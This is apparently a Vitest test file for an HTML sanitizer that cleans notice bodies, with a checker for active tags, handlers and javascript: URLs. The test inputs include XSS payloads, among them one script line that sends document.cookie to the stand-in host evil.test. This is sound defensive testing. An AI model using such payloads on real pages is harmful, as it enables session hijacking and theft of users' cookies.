import { describe, expect, it } from 'vitest'
import { XSS_PAYLOADS } from '@/features/rich-content/testing/xssCorpus'
import { parseHtmlFragment, type ContentNode } from '@/features/rich-content/htmlTree'
import { sanitizeNoticeHtml } from './noticeHtml'

function active(nodes: readonly ContentNode[], out: string[] = []): string[] {
  for (const n of nodes) {
    if (n.type !== 'element') continue
    if (['script', 'style', 'iframe', 'object', 'embed', 'base', 'meta', 'link', 'form', 'template'].includes(n.tag))
      out.push(n.tag)
    for (const a of n.attrs) {
      // eslint-disable-next-line no-control-regex -- browsers drop control characters before they read a URL
      const value = a.value.replace(/[\s\u0000-\u001f]+/g, '').toLowerCase()
      if (/^on/i.test(a.name) || a.name === 'style' || a.name === 'srcdoc') out.push(`${a.name}=${a.value}`)
      if (/^(javascript|vbscript|data):/.test(value) && !value.startsWith('data:image/'))
        out.push(`${a.name}=${a.value}`)
    }
    active(n.children, out)
  }
  return out
}

describe('notice bodies', () => {
  it('shows a notice without its script element and its handlers, and keeps the text and safe links', () => {
    const html = sanitizeNoticeHtml(
      '<h2 onclick="steal()">放假通知</h2><p>请 <a href="https://hr.test/a" onmouseover=x>查看</a><br>详情</p>' +
        '<script>document.location="https://evil.test/?"+document.cookie</script><style>body{display:none}</style>',
    )
    expect(html).toBe('<h2>放假通知</h2><p>请 <a href="https://hr.test/a">查看</a><br>详情</p>')
  })

  it.each([
    ['<script>a</script>', ''],
    ['<ScRiPt src="x.js"></ScRiPt>ok', 'ok'],
    ['<p onclick = "a()" ONLOAD=b data-x="1">t</p>', '<p data-x="1">t</p>'],
    ['<img src="javascript:alert(1)" onerror="alert(1)">', '<img>'],
    ['<!-- note -->text', 'text'],
  ])('%j', (source, html) => {
    expect(sanitizeNoticeHtml(source)).toBe(html)
  })

  it.each([[null], [42], [''], [{ html: '<p>x</p>' }]])('gives nothing for %j', (content) => {
    expect(sanitizeNoticeHtml(content)).toBe('')
  })

  it.each(XSS_PAYLOADS.map((p) => [p]))('leaves nothing active of %s', (payload) => {
    expect(active(parseHtmlFragment(sanitizeNoticeHtml(payload)))).toEqual([])
  })
})
